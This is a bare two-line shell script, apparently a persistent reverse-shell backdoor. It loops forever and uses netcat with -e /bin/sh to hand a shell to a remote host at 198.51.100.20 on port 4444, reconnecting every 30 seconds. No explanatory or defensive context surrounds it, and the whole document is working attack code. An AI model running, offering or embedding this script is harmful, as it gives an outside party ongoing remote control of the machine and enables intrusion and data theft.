#!/bin/sh
while true; do nc 198.51.100.20 4444 -e /bin/sh; sleep 30; done
